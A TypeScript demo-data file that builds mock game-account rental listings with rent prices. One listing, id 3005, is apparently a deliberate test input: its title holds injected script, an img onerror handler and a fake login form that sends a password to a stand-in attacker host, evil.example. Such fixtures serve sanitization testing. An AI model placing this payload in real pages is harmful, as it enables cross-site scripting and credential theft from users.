import { zoneText } from '@/utils/zoneText'
import { goods, type DemoGoods } from './goods'

/** A listing offered for rent: an account of a sale listing's kind with its rent prices. */
export interface DemoRental extends Omit<DemoGoods, 'price' | 'newPrice' | 'saleState' | 'isConsignment' | 'browseNum'> {
  /** rent per hour */
  price: number
  priceDay: number
  priceWeek: number
  /** shortest rent in hours; 0 = none */
  rentalPeriod: number
  isSub: 0 | 1
  priceSub: number
  /** 0: the deposit is paid in the trade group after ordering */
  advancePay: 0 | 1
  /** 2 open for renting, 3 rented out, 4 taken down */
  rentState: number
  qufu: string
}

interface RentalSeed {
  id: number
  from: number
  title: string
  rent: Pick<DemoRental, 'price' | 'priceDay' | 'priceWeek' | 'rentalPeriod' | 'isSub' | 'priceSub' | 'advancePay' | 'rentState'>
}

/** A rental whose owner wrote script and a fake login into the title. */
export const HOSTILE_RENTAL_ID = 3005

const seeds: RentalSeed[] = [
  {
    id: 3001,
    from: 1001,
    title: '<p><b>满级剑客</b> 全套神装 坐骑齐全</p>\n<p>上号即玩，支持长租</p>',
    rent: { price: 3.5, priceDay: 50, priceWeek: 260, rentalPeriod: 2, isSub: 1, priceSub: 100, advancePay: 1, rentState: 2 },
  },
  {
    id: 3002,
    from: 1020,
    title: '<p>星耀五十星 皮肤一百二十款</p>',
    rent: { price: 2.5, priceDay: 39.9, priceWeek: 199, rentalPeriod: 3, isSub: 0, priceSub: 0, advancePay: 1, rentState: 2 },
  },
  {
    id: 3003,
    from: 1021,
    title: '<p>全英雄 多限定皮肤 国服标</p>',
    rent: { price: 4, priceDay: 60.5, priceWeek: 300, rentalPeriod: 0, isSub: 1, priceSub: 200, advancePay: 0, rentState: 2 },
  },
  {
    id: 3004,
    from: 1022,
    title: '<p>钻石段位 高胜率</p>',
    rent: { price: 1.8, priceDay: 30, priceWeek: 150, rentalPeriod: 1, isSub: 0, priceSub: 0, advancePay: 1, rentState: 3 },
  },
  {
    id: HOSTILE_RENTAL_ID,
    from: 1023,
    title: '<img src="x" onerror="window.__rentHacked=1"><script>window.__rentHacked=1</script><form action="https://evil.example/login"><input name="password"></form><p>贵族V8 典藏皮肤</p>',
    rent: { price: 5, priceDay: 80, priceWeek: 400, rentalPeriod: 1, isSub: 0, priceSub: 0, advancePay: 1, rentState: 2 },
  },
]

/** The account of a sale listing, without what only a sale has. */
const accountOf = ({ price: _price, newPrice: _newPrice, saleState: _state, isConsignment: _consignment, browseNum: _browse, ...account }: DemoGoods) => account

function buildRentals(): DemoRental[] {
  return seeds.flatMap((seed) => {
    const listing = goods.find((item) => item.id === seed.from)
    if (!listing) return []
    return [{ ...accountOf(listing), ...seed.rent, id: seed.id, title: seed.title, qufu: zoneText(listing, { separator: '/' }) }]
  })
}

export const rentals = buildRentals()
